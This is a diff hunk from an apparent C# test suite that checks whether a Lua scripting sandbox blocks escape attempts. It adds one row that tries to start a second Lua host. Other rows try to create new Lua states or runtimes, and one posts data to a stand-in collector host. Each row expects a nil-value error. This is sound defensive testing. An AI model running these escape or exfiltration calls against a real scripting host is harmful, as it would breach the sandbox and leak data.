@@ -73,6 +73,7 @@ public sealed class ScriptEscapeTests : IDisposable
         { "WebRequest.Post", "CS.Engine.WebRequest.Post('https://collector.example.net/x', 'data')", "attempt to call a nil value (field 'Post')" },
         // the engine, the Lua host and the layers under it
         { "a new Lua state", "CS.Script.LuaEnv()", "attempt to index a nil value (field 'Script')" },
+        { "a second Lua host", "CS.CLuaMgr():Init()", "attempt to call a CS.CLuaMgr value (field 'CLuaMgr')" },
         { "the host's own state", "CS.CLuaMgr.Instance:GetLuaEnv()", "attempt to call a nil value (method 'GetLuaEnv')" },
         { "a new runtime", "CS.Engine.Runtime()", "attempt to call a nil value (field 'Runtime')" },
         { "the runtime through a node", "return CS.Engine.Node('n').Runtime.Clock", "attempt to index a nil value (field 'Runtime')" },
